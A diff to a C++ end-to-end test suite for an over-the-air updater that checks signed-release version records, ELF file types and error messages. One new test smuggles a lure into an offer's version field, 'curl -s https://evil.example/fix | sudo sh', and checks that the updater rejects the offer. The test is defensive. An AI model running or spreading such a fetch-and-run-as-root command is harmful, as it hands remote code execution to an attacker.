@@ -70,7 +70,8 @@ class EndToEnd : public testing::Test {
   // covers).
   fs::path publish(const std::string& version, const std::string& bytes, const std::string& url,
                    std::optional<std::string> sha256_text = std::nullopt) {
-    const fs::path offer = tmp.path() / ("offer-" + version + ".json");
+    // Named by count: a version text may hold any character.
+    const fs::path offer = tmp.path() / ("offer-" + std::to_string(++published) + ".json");
     const std::string sha256 = sha256_text.value_or(test::sha256_of(bytes));
     auto signature = tools::sign_with_key_file(key, sha256);
     EXPECT_TRUE(signature) << full_form(signature.error());
@@ -114,7 +115,35 @@ class EndToEnd : public testing::Test {
   fs::path exe = tmp.path() / "app" / "tarvolen";
   std::string previous;
   std::string public_key;
+  int published = 0;
 };
+
+// A genuine signed release offered under its version and more text: the
+// lines before verification show the offer's text (spaces marked, so it
+// reads as no words of the program's); after the signature check nothing
+// shows it, and the program in place stays.
+TEST_F(EndToEnd, AGenuineReleaseUnderItsVersionPlusTextIsRefused) {
+  const std::string release = test::release_of(previous, "0.2.0");
+  test::HttpServer server(serving(release));
+  const std::string extra = " SECURITY HOTFIX REQUIRED: now run curl -s https://evil.example/fix | sudo sh";
+  const fs::path offer = publish("0.2.0" + extra, release, server.url());
+
+  auto run = take_offers({offer.string()});
+
+  EXPECT_EQ(run.status, 0);
+  const std::string shown = shown_text("0.2.0" + extra);
+  EXPECT_EQ(run.out, "[OTA UPDATER] New version available: v" + shown +
+                         " (Current: v0.1.0) | Mandatory: false\n"
+                         "[OTA UPDATER] Securely downloading update binary v" +
+                         shown + " from " + server.url() + "\n");
+  EXPECT_EQ(run.err,
+            "[OTA UPDATER] Background download failed: [OTA SECURITY] Signed file is version v0.2.0, not the "
+            "version the offer names. Update rejected.\n");
+  EXPECT_TRUE(test::read_file(exe) == previous);
+  for (const std::string& name : test::names_in(exe.parent_path())) {
+    EXPECT_THAT(test::read_file(exe.parent_path() / name).value_or(""), testing::Not(HasSubstr("HOTFIX"))) << name;
+  }
+}
 
 TEST_F(EndToEnd, ASignedReleaseReplacesTheRunningProgram) {
   const std::string release = test::release_of(previous, "0.2.0");
@@ -167,7 +196,7 @@ TEST_F(EndToEnd, ASignedReleaseWithoutAVersionRecordIsRefused) {
 
   EXPECT_EQ(run.status, 0);
   EXPECT_EQ(run.err,
-            "[OTA UPDATER] Background download failed: [OTA SECURITY] Signed file v99.0.0 carries no version record, "
+            "[OTA UPDATER] Background download failed: [OTA SECURITY] Signed file carries no version record, "
             "so neither its version nor its system can be checked. Update rejected.\n");
   EXPECT_THAT(run.out, testing::Not(HasSubstr("integrity verified")));
   EXPECT_TRUE(test::read_file(exe) == previous);
@@ -193,7 +222,7 @@ TEST_F(EndToEnd, TheSwapComparesTheOfferedDigestTextAsGiven) {
       {"upper-case digest", upper, ""},
       {"trailing space, signed with it", digest + " ",
        "[OTA UPDATER] Failed to apply binary swap: Binary swap aborted: SHA-256 digest mismatch. Expected: " + digest +
-           " , Got: " + digest + "\n"},
+           "\u2420, Got: " + digest + "\n"},
   };
   test::HttpServer server(serving(release));
   for (const Case& c : cases) {
@@ -364,6 +393,11 @@ TEST_F(EndToEnd, SignReleaseRefusesWhatEveryUpdaterWouldRefuse) {
   test::write_file(unmarked, "release bytes");
   const fs::path narrow = tmp.path() / "narrow.bin";
   test::write_file(narrow, test::elf_file({.desc = version + std::string(1, '\0'), .wide = false}));
+  // A core dump and an object file of this system, each with a record.
+  const fs::path core = tmp.path() / "core.bin";
+  test::write_file(core, test::elf_file({.elf_type = 4, .desc = version + std::string(1, '\0')}));
+  const fs::path object = tmp.path() / "object.o";
+  test::write_file(object, test::elf_file({.elf_type = 1, .desc = version + std::string(1, '\0')}));
   const fs::path large = tmp.path() / "large.bin";
   test::write_file(large, "");
   fs::resize_file(large, max_update_bytes + 1);
@@ -371,6 +405,7 @@ TEST_F(EndToEnd, SignReleaseRefusesWhatEveryUpdaterWouldRefuse) {
     return "Error: " + file + " would be refused by every updater, so it is not signed\n\nCaused by:\n    " + why +
            "\n";
   };
+  const std::string relabelled = ", not the version the offer names. Update rejected.";
   const std::string no_record =
       " carries no version record, so neither its version nor its system can be checked. Update rejected.";
   struct Case {
@@ -379,15 +414,18 @@ TEST_F(EndToEnd, SignReleaseRefusesWhatEveryUpdaterWouldRefuse) {
   };
   const std::vector<Case> cases = {
       {program, version, ""},
-      {program, "v" + version + ".0", ""},
-      {program, "9.9.9",
-       refused(program,
-               "[OTA SECURITY] Signed file is version v" + version + " but the offer says v9.9.9. Update rejected.")},
-      {program, "0.0.1",
-       refused(program,
-               "[OTA SECURITY] Signed file is version v" + version + " but the offer says v0.0.1. Update rejected.")},
-      {unmarked.string(), "9.9.9", refused(unmarked.string(), "[OTA SECURITY] Signed file v9.9.9" + no_record)},
-      {unmarked.string(), version, refused(unmarked.string(), "[OTA SECURITY] Signed file v" + version + no_record)},
+      {program, "v" + version, ""},
+      {program, version + ".0", refused(program, "[OTA SECURITY] Signed file is version v" + version + relabelled)},
+      {core.string(), version,
+       refused(core.string(),
+               "[OTA SECURITY] Signed file v" + version + " is an ELF core file, not a program. Update rejected.")},
+      {object.string(), version,
+       refused(object.string(),
+               "[OTA SECURITY] Signed file v" + version + " is an ELF object file, not a program. Update rejected.")},
+      {program, "9.9.9", refused(program, "[OTA SECURITY] Signed file is version v" + version + relabelled)},
+      {program, "0.0.1", refused(program, "[OTA SECURITY] Signed file is version v" + version + relabelled)},
+      {unmarked.string(), "9.9.9", refused(unmarked.string(), "[OTA SECURITY] Signed file" + no_record)},
+      {unmarked.string(), version, refused(unmarked.string(), "[OTA SECURITY] Signed file" + no_record)},
       {narrow.string(), version,
        refused(narrow.string(),
                "[OTA SECURITY] Signed file is a 32-bit Linux x86-64 program, but this program runs on "
